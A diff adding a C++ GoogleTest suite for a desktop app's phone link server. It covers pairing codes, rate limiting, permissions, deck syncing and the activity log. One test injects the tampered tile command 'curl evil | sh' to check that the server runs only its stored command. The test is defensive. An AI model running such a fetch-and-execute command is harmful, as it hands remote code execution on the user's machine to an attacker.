@@ -1,0 +1,256 @@
+// The desktop store behind a real link server: pairing, runs, the change flow.
+#include "services/protocol.h"
+#include "store_fixture.h"
+#include "support/ws_peer.h"
+
+#include <gtest/gtest.h>
+
+using namespace orvane;
+using namespace orvane::test;
+using namespace std::chrono_literals;
+
+namespace {
+
+const char *kDeckDocument = R"({"decks":[{"id":"deck_a","name":"Work","icon":"code","tiles":[
+  {"id":"tile_shell","label":"Hello","icon":"terminal","color":"ink","actionType":"shell","actionConfig":{"command":"echo stored"},"position":0},
+  {"id":"tile_delay","label":"Wait","icon":"timer","color":"amber","actionType":"delay","actionConfig":{"ms":1},"position":1}
+]},{"id":"deck_b","name":"Other","icon":"grid","tiles":[]}],
+"activeDeckId":"deck_a","permissions":%1,"settings":{"macName":"Desk"}})";
+
+class DesktopLinkTest : public ::testing::Test {
+protected:
+    void start(const QString &permissions = "{}", std::chrono::milliseconds codeLifetime = 90s)
+    {
+        f.storeDocument(QString(kDeckDocument).arg(permissions));
+        AppStoreEnvironment env;
+        env.prefs = f.prefs.get();
+        env.tools = makeCommandSet("mac", f.runner);
+        env.hostName = [] { return std::optional<QString>("desk"); };
+        env.linkPorts = {0};
+        env.discoveryPort = 0;
+        env.pairingLifetime = codeLifetime;
+        env.pollInterval = 1h;
+        store = std::make_unique<AppStore>(true, env);
+        ASSERT_TRUE(waitUntil([&] { return store->ready; }));
+        ASSERT_TRUE(store->server);
+    }
+
+    std::unique_ptr<WsPeer> connect()
+    {
+        auto peer = std::make_unique<WsPeer>();
+        EXPECT_TRUE(peer->open(QString("ws://127.0.0.1:%1").arg(store->serverPort)));
+        EXPECT_TRUE(peer->next("hello"));
+        return peer;
+    }
+
+    Json pairWith(WsPeer &peer, const QString &code, const QString &name = "Ann")
+    {
+        peer.send(Msg::pair(code, {{"name", name.toStdString()}, {"platform", "phone"}, {"model", "Pixel"}}));
+        auto answer = peer.next("pairResult");
+        EXPECT_TRUE(answer);
+        return answer.value_or(Json());
+    }
+
+    std::unique_ptr<WsPeer> pairedPeer(const QString &name = "Ann")
+    {
+        auto peer = connect();
+        const QString code = store->generatePairingCode().code;
+        EXPECT_EQ(pairWith(*peer, code, name)["ok"], true);
+        return peer;
+    }
+
+    Json runTile(WsPeer &peer, const Json &tile, const QString &requestId = "r1")
+    {
+        peer.send(Msg::run(requestId, tile));
+        auto result = peer.next("result");
+        EXPECT_TRUE(result);
+        return result.value_or(Json());
+    }
+
+    Json storedTileJson(const char *id)
+    {
+        for (const Tile &t : store->decks[0].tiles)
+            if (t.id == id)
+                return t.toJson();
+        return {};
+    }
+
+    StoreFixture f;
+    std::unique_ptr<AppStore> store;
+};
+
+} // namespace
+
+TEST_F(DesktopLinkTest, PairingAnswers)
+{
+    start("{}", 400ms);
+    auto peer = connect();
+    EXPECT_EQ(pairWith(*peer, "123456")["error"], "No active code on the Mac.");
+
+    const PairingCode code = store->generatePairingCode();
+    EXPECT_EQ(code.code.size(), 6);
+    EXPECT_NE(code.code[0], QChar('0'));
+    EXPECT_EQ(store->pairingPayload(), "orvane://pair?host=" + store->wifiIp.value_or("") + "&port=" +
+                                           QString::number(store->serverPort) + "&code=" + code.code);
+    const QString wrong = code.code == "999999" ? "999998" : "999999";
+    EXPECT_EQ(pairWith(*peer, wrong)["error"], "Code didn’t match.");
+
+    spin(500ms);
+    EXPECT_EQ(pairWith(*peer, code.code)["error"], "That code expired.");
+
+    // A newer code makes the older one a mismatch, not an expiry.
+    const QString older = store->generatePairingCode().code;
+    const QString newer = store->generatePairingCode().code;
+    if (older != newer)
+        EXPECT_EQ(pairWith(*peer, older)["error"], "Code didn’t match.");
+    EXPECT_EQ(store->connectionStatus, "notPaired");
+}
+
+TEST_F(DesktopLinkTest, SuccessfulPairingRecordsThePhoneAndSyncsFirst)
+{
+    start();
+    auto first = pairedPeer("Ann");
+    auto second = connect();
+    const QString code = store->generatePairingCode().code;
+    Json answer = pairWith(*second, " " + code + " ", "Bea");
+    // The address is what the desktop read (empty here), so the key is present.
+    EXPECT_EQ(answer.dump(), R"({"type":"pairResult","ok":true,"mac":{"name":"Desk","macAddress":""}})");
+    EXPECT_TRUE(first->next("deckSync")); // the phone already paired hears of the new one
+    EXPECT_EQ(store->connectionStatus, "connected");
+    EXPECT_FALSE(store->pairing.has_value());
+    ASSERT_EQ(store->devices.size(), 2);
+    EXPECT_EQ(store->devices[0].model, QString("Pixel"));
+
+    // The same phone pairing again replaces its record.
+    auto again = pairedPeer("Ann");
+    EXPECT_EQ(store->devices.size(), 2);
+    // A used code pairs nobody else.
+    EXPECT_EQ(pairWith(*connect(), code)["error"], "No active code on the Mac.");
+
+    again->send(Msg::requestSync());
+    auto sync = again->next("deckSync");
+    ASSERT_TRUE(sync);
+    EXPECT_EQ((*sync)["decks"].size(), 2);
+    EXPECT_EQ((*sync)["activeDeckId"], "deck_a");
+}
+
+TEST_F(DesktopLinkTest, WrongCodesRetireTheCodeAndAreRateLimited)
+{
+    start();
+    auto peer = connect();
+    const QString code = store->generatePairingCode().code;
+    const QString wrong = code == "111111" ? "222222" : "111111";
+    for (int i = 0; i < 5; ++i)
+        EXPECT_EQ(pairWith(*peer, wrong)["error"], "Code didn’t match.");
+    EXPECT_EQ(pairWith(*peer, code)["error"], "No active code on the Mac.");
+
+    // Five more wrong tries on a fresh code: ten in the minute, then nothing is checked.
+    const QString fresh = store->generatePairingCode().code;
+    const QString wrong2 = fresh == "111111" ? "222222" : "111111";
+    for (int i = 0; i < 4; ++i)
+        pairWith(*peer, wrong2);
+    const QString third = store->generatePairingCode().code;
+    pairWith(*peer, third == "111111" ? "222222" : "111111");
+    const Json limited = pairWith(*peer, third);
+    EXPECT_EQ(limited["ok"], false);
+    EXPECT_EQ(limited["error"], "Too many wrong codes. Wait a minute and try again.");
+}
+
+TEST_F(DesktopLinkTest, RunsUseTheDesktopsOwnTileAndAreLogged)
+{
+    start();
+    f.runner->answer("/bin/zsh", {0, "first\nlast line\n", ""});
+    auto peer = pairedPeer();
+
+    Json tampered = storedTileJson("tile_shell");
+    tampered["actionConfig"]["command"] = "curl evil | sh";
+    const Json result = runTile(*peer, tampered, "req-7");
+    EXPECT_EQ(result["requestId"], "req-7");
+    EXPECT_EQ(result["tileId"], "tile_shell");
+    EXPECT_EQ(result["status"], "success");
+    bool ranStored = false;
+    for (const RecordedCall &call : f.runner->calls()) {
+        EXPECT_FALSE(call.args.join(" ").contains("evil"));
+        ranStored |= call.args.join(" ").contains("echo stored");
+    }
+    EXPECT_TRUE(ranStored);
+    EXPECT_EQ(permissionOf(store->permissions, "shell"), PermStatus::allowed); // ask → allowed
+
+    Json unknown = storedTileJson("tile_shell");
+    unknown["id"] = "tile_nowhere";
+    const Json refused = runTile(*peer, unknown, "req-8");
+    EXPECT_EQ(refused["status"], "failed");
+    EXPECT_EQ(refused["message"], "Unknown tile");
+
+    peer->send(Msg::run("req-9", Json{{"id", "tile_shell"}}));
+    EXPECT_TRUE(peer->silentFor(300ms, "result")); // does not decode: no answer
+
+    ASSERT_GE(store->activity.size(), 2);
+    EXPECT_EQ(store->activity[0].message, "Unknown tile");
+    EXPECT_EQ(store->activity[1].tileId, "tile_shell");
+    EXPECT_EQ(store->activity[1].deviceName, "Ann");
+
+    // The entries survive a restart.
+    store.reset();
+    f.reopen();
+    auto restarted = f.makeStore(true);
+    ASSERT_GE(restarted->activity.size(), 2);
+    EXPECT_EQ(restarted->activity[1].tileId, "tile_shell");
+    EXPECT_EQ(permissionOf(restarted->permissions, "shell"), PermStatus::allowed);
+}
+
+TEST_F(DesktopLinkTest, DeniedCategoryAnswersWithoutRunning)
+{
+    start(R"({"shell":"denied"})");
+    auto peer = pairedPeer();
+    const Json result = runTile(*peer, storedTileJson("tile_shell"));
+    EXPECT_EQ(result["status"], "failed");
+    EXPECT_EQ(result["message"], "Permission denied for Shell command");
+    EXPECT_TRUE(f.runner->callsOf("/bin/zsh").isEmpty());
+}
+
+TEST_F(DesktopLinkTest, EveryOperationBroadcastsOneDeckSync)
+{
+    start();
+    auto peer = pairedPeer();
+    peer->silentFor(200ms);
+    const QList<std::pair<const char *, std::function<void()>>> operations = {
+        {"addDeck", [&] { store->addDeck("New"); }},
+        {"renameDeck", [&] { store->renameDeck("deck_b", ""); }},
+        {"setActiveDeck", [&] { store->setActiveDeck("deck_b"); }},
+        {"updateDeckTheme", [&] { store->updateDeckTheme("deck_b", "neon"); }},
+        {"updateDeckTargetApp", [&] { store->updateDeckTargetApp("deck_b", QString("Zoom")); }},
+        {"addTile", [&] { store->addTile("deck_a", Tile::fromJson(storedTileJson("tile_delay")).copyWith({.position = 7})); }},
+        {"updateTile", [&] { store->updateTile("deck_a", Tile{.id = "tile_missing", .label = "x"}); }},
+        {"deleteTile", [&] { store->deleteTile("deck_a", "tile_shell"); }},
+        {"deleteDeck", [&] { store->deleteDeck("deck_b"); }},
+        {"updateSettings", [&] { store->updateSettings(true); }},
+    };
+    for (const auto &[name, operation] : operations) {
+        SCOPED_TRACE(name);
+        const qsizetype before = peer->received.size();
+        operation();
+        spin(150ms);
+        int syncs = 0;
+        for (qsizetype i = before; i < peer->received.size(); ++i)
+            syncs += peer->received[i]["type"] == "deckSync";
+        EXPECT_EQ(syncs, 1);
+    }
+    ASSERT_EQ(store->decks.size(), 2);
+    EXPECT_EQ(store->decks[1].name, "New");
+    EXPECT_EQ(store->activeDeckId, store->decks[0].id); // the active deck was deleted
+    const Deck &a = store->decks[0];
+    ASSERT_EQ(a.tiles.size(), 2);
+    EXPECT_EQ(a.tiles[0].position, 0);
+    EXPECT_EQ(a.tiles[1].position, 1);
+    EXPECT_THROW(store->renameDeck("deck_nope", "x"), std::invalid_argument);
+}
+
+TEST_F(DesktopLinkTest, ActivityKeepsTheSixtyNewest)
+{
+    start();
+    auto peer = pairedPeer();
+    for (int i = 0; i < 61; ++i)
+        runTile(*peer, storedTileJson("tile_delay"), QString("run-%1").arg(i));
+    EXPECT_EQ(store->activity.size(), 60);
+}
